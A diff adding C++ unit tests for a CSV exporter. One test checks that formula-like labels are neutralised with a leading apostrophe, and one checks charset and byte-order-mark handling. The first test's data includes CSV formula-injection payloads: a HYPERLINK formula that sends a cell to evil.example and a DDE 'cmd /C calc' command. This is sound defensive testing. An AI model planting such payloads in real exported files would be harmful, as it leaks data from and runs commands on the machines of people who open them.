@@ -66,6 +66,64 @@ TEST_F(CsvOutput, QuotesOnlyFieldsThatNeedIt) {
             "1250000\r\n");
 }
 
+TEST_F(CsvOutput, LabelsASpreadsheetWouldRunAreWrittenAsText) {
+  struct Case {
+    const char* text;
+    const char* guarded;  // by default
+    const char* kept;     // with formulas=keep
+  };
+  const Case cases[] = {
+      {"=HYPERLINK(\"http://evil.example/?\"&A3,\"Details\")",
+       "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A3,\"\"Details\"\")\"",
+       "\"=HYPERLINK(\"\"http://evil.example/?\"\"&A3,\"\"Details\"\")\""},
+      {"+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0", "+1+cmd|' /C calc'!A0"},
+      {"-2+3 apples", "'-2+3 apples", "-2+3 apples"},
+      {"--5", "'--5", "--5"},
+      {"@SUM(A1:A2)", "'@SUM(A1:A2)", "@SUM(A1:A2)"},
+      {"\t=1", "'\t=1", "\t=1"},
+      {"\r=1", "\"'\r=1\"", "\"\r=1\""},
+      // Numbers are never touched, nor a formula character later in a label.
+      {"-42", "-42", "-42"},
+      {"+5", "5", "5"},
+      {"a=b", "a=b", "a=b"},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.text);
+    const std::string document = DocBuilder().Text(c.text).Hnl().Build();
+    EXPECT_EQ(Convert(document), std::string(c.guarded) + "\r\n");
+    EXPECT_EQ(Convert(document, "c;formulas=keep"), std::string(c.kept) + "\r\n");
+  }
+}
+
+TEST_F(CsvOutput, RawReadsAsNoSetNamedAndAByteOrderMarkIsNoText) {
+  struct Case {
+    const char* name;
+    std::string document;
+    const char* selector;
+    const char* csv;
+  };
+  const std::string mark = "\xEF\xBB\xBF";
+  const Case cases[] = {
+      // UTF-8 text cannot hold the bytes unchanged: raw reads them as a selector without it.
+      {"raw", DocBuilder().Text("\x80 caf\xE9").Hnl().Build(), "c;charset=raw",
+       "\xE2\x82\xAC caf\xC3\xA9\r\n"},
+      {"a mark before a number in UTF-8", DocBuilder().Raw(mark).Text("42").Hnl().Build(),
+       "c;charset=utf-8", "42\r\n"},
+      {"a mark before a label when the set is told",
+       DocBuilder().Raw(mark).Text("caf\xC3\xA9").Hnl().Build(), "c;charset=auto",
+       "caf\xC3\xA9\r\n"},
+      // Only at the document's start.
+      {"a mark later on", DocBuilder().Text("a").Hnl().Raw(mark).Text("b").Hnl().Build(),
+       "c;charset=utf-8",
+       "a\r\n\xEF\xBB\xBF"
+       "b\r\n"},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    EXPECT_EQ(Convert(c.document, c.selector), c.csv);
+  }
+}
+
 TEST_F(CsvOutput, AnEmptyDocumentIsAnEmptyFile) {
   testing::WriteFile(output, "the previous output");
   EXPECT_EQ(Convert(""), "");
